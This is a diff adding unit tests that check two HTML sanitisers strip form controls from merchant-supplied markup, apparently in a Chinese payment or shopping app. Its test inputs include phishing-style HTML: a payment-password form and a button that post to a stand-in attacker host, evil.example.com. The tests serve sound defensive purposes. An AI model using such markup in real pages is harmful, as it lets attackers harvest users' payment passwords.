@@ -105,6 +105,42 @@ describe('solveRichImg', () => {
   })
 })
 
+describe.each([
+  ['solveRichImg', solveRichImg],
+  ['sanitizeHtml', sanitizeHtml],
+])('%s with form controls', (_gate, gate) => {
+  // A merchant's text must not draw a field that asks the user for a password or posts elsewhere.
+  it.each([
+    [
+      'a password form',
+      '<form action="https://evil.example.com/steal"><div>请输入支付密码</div>' +
+        '<input type="password" name="pwd"><button type="submit">确认</button></form>',
+      '<div>请输入支付密码</div>确认',
+    ],
+    [
+      'a field inside a line',
+      '<span>手机号<input type="tel" placeholder="请输入手机号"></span>',
+      '<span>手机号</span>',
+    ],
+    ['a picture button', '<input type="image" src="/pay.png">', ''],
+    [
+      'a select with its options',
+      '<select name="spec"><option>大杯</option><optgroup label="冷饮"><option>小杯</option></optgroup></select>',
+      '大杯小杯',
+    ],
+    ['a text area', '<textarea name="note">留言</textarea>', '留言'],
+    ['a button that posts elsewhere', '<button formaction="https://evil.example.com">领取</button>', '领取'],
+    [
+      'a suggestion list',
+      '<input list="banks"><datalist id="banks"><option value="工商银行"></option></datalist>',
+      '',
+    ],
+    ['upper-case tags', '<FORM><INPUT TYPE="password"></FORM>', ''],
+  ])('removes %s, keeping only its text', (_case, html, expected) => {
+    expect(gate(html)).toBe(expected)
+  })
+})
+
 describe('sanitizeHtml', () => {
   it('keeps stored markup as written and removes what could run', () => {
     expect(
